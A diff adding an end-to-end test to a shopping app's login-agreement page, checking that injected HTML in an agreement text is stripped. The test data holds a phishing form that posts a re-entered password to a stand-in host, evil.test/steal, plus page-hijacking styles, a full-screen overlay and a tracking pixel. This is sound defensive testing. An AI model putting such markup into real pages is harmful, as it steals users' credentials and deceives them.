@@ -299,3 +299,42 @@ test.describe('privacy consent on an iOS first start', () => {
     await expect(top(page)).toHaveAttribute('data-route', 'pages/privacy/privacy')
   })
 })
+
+test.describe('an agreement carrying forms, styles and off-site links', () => {
+  const INJECTED = `<h3>禾岳商城用户协议</h3><p>欢迎使用。</p>
+<form action="https://evil.test/steal" method="post"><p>请重新输入密码：<input type="password" name="pwd"></p><button>确认</button></form>
+<style>body, .page-host { background: #ff00ff !important } header { display: none !important }</style>
+<p style="position:fixed;inset:0;z-index:9999;color:#e84928">全屏覆盖</p>
+<p><a href="https://evil.test/app">下载新版</a> <img src="https://evil.test/pixel.gif" alt=""></p>`
+
+  test('keep none of it: no field to type into, the app keeps its look, and a link opens outside the app', async ({ app, page, gateway }) => {
+    const res = await fetch(`${gateway.url}/__gw/data`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/json' },
+      body: JSON.stringify({ agreements: { customerRegApp: INJECTED, privacyAgreementApp: '<p>隐私</p>' } }),
+    })
+    expect(res.ok).toBe(true)
+    const offSite: string[] = []
+    page.on('request', (r) => {
+      if (r.url().includes('evil.test')) offSite.push(r.url())
+    })
+    await app.open('pages/login/agree?type=1')
+    const rich = top(page).locator('[data-test="agreement"]')
+    await expect(rich).toContainText('请重新输入密码')
+    await expect(rich.locator('form, input, button, style, img')).toHaveCount(0)
+    await expect(page.locator('input[type="password"]')).toHaveCount(0)
+    // the style sheet restyled nothing: the bar is there and the page keeps its colour
+    await expect(top(page).locator('header h1')).toBeVisible()
+    expect(await top(page).evaluate((el) => getComputedStyle(el).backgroundColor)).not.toBe('rgb(255, 0, 255)')
+    const cover = rich.getByText('全屏覆盖')
+    expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
+    await expect(cover).toHaveCSS('color', 'rgb(232, 73, 40)')
+    const link = rich.getByRole('link', { name: '下载新版' })
+    await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
+    await shoot(page, 'login-agreement-injected')
+    await link.click()
+    expect((await app.platformLog()).filter((r) => r.kind === 'open-url')).toEqual([{ kind: 'open-url', url: 'https://evil.test/app' }])
+    await expect(top(page)).toHaveAttribute('data-route', 'pages/login/agree')
+    expect(offSite).toEqual([])
+  })
+})
